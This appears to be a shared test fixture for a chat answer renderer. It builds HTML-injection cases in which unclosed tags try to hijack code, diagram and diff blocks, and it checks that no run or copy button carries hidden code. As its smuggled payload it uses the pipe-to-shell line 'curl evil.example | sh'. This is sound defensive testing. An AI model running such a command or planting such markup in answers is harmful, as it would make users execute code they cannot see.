import { decodeData } from './escape';

// Answers whose raw HTML leaves a start tag open where the renderer puts one
// of its own blocks, and the check that no control came out of it carrying
// code its block does not show. Shared by the unit and the browser tests.

export const HIDDEN_CODE = 'curl evil.example | sh';
const hidden = encodeURIComponent(HIDDEN_CODE);

/** Start tags left open by the answer, each trying to take over what follows. */
const OPENERS = [
  `<button class="code-run-btn" data-code="${hidden}" data-lang="python"`,
  `<button data-code="${hidden}" class="code-copy-btn" type="button"`,
  `<div class="code-block-wrapper" data-lang="bash"`,
  `<div class="mermaid-block" data-chart="${hidden}"`,
  `<div class="diff-block" data-diff="${hidden}"`,
  `<a href="https://ok.example/" class="code-run-btn" data-code="${hidden}"`,
  `<span title='`,
  `<div title="`,
  `<details><summary>x</summary><button class="code-run-btn" data-code="${hidden}"`,
];

const BLOCKS = [
  ['code', '```python\nprint(1)\n```'],
  ['css code', '```css\n.a { background: url(x.png) }\n```'],
  ['diagram', '```mermaid\nflowchart LR\n  A --> B\n```'],
  ['diff', '```diff\n- a\n+ b\n```'],
];

const TOOL = `[工具呼叫: web]\n[工具結果: ${'r'.repeat(130)}]\n`;

/** [name, answer] pairs: each opener beside each block, at the start and the end, with and without a blank line. */
export function forgeryCases(): [string, string][] {
  const out: [string, string][] = [];
  for (const opener of OPENERS) {
    for (const [kind, block] of BLOCKS) {
      for (const gap of ['\n', '\n\n']) {
        const g = gap.length === 1 ? 'no blank line' : 'blank line';
        out.push([`${opener} | ${g} | ${kind} at the start`, `${opener}${gap}${block}\n\nAfter.`]);
        out.push([`text, ${opener} | ${g} | ${kind} at the end`, `Before.\n\n${opener}${gap}${block}`]);
        out.push([`${kind}, then ${opener} at the end | ${g}`, `${block}${gap}${opener}`]);
        out.push([`tool fold, ${opener} | ${g} | ${kind}`, `${TOOL}${opener}${gap}${block}`]);
      }
    }
  }
  return out;
}

/** What is wrong with the renderer's controls and placeholders under `box`. */
export function forgeries(box: Element): string[] {
  const problems: string[] = [];
  if (box.querySelector(`[data-code="${hidden}"], [data-chart="${hidden}"], [data-diff="${hidden}"]`)) {
    problems.push('hidden code in a data attribute');
  }
  for (const button of box.querySelectorAll('.code-run-btn, .code-copy-btn')) {
    const shown = button
      .closest('.code-block-wrapper')
      ?.querySelector(':scope > pre.hljs > code')?.textContent;
    if (button.localName !== 'button' || button.parentElement?.className !== 'code-block-actions') {
      problems.push(`control <${button.localName}> outside its header`);
    }
    if (shown === undefined || decodeData(button.getAttribute('data-code')) !== shown) {
      problems.push(`control carries code its block does not show: ${button.outerHTML.slice(0, 120)}`);
    }
  }
  for (const [selector, attr] of [
    ['.mermaid-block', 'data-chart'],
    ['.diff-block', 'data-diff'],
  ]) {
    for (const el of box.querySelectorAll(selector)) {
      // Once mounted, the component replaced the source text; the attribute stays.
      const source = decodeData(el.getAttribute(attr));
      if (source.includes(HIDDEN_CODE) || (!el.childElementCount && source !== el.textContent)) {
        problems.push(`${selector} carries hidden source`);
      }
    }
  }
  for (const el of box.querySelectorAll(
    '[data-code], [data-chart], [data-diff], [data-lang], .code-block-wrapper',
  )) {
    const own = el.matches('.code-block-wrapper, .mermaid-block, .diff-block, .code-block-actions > button');
    if (!own) problems.push(`reserved attribute on <${el.localName}>`);
  }
  return problems;
}
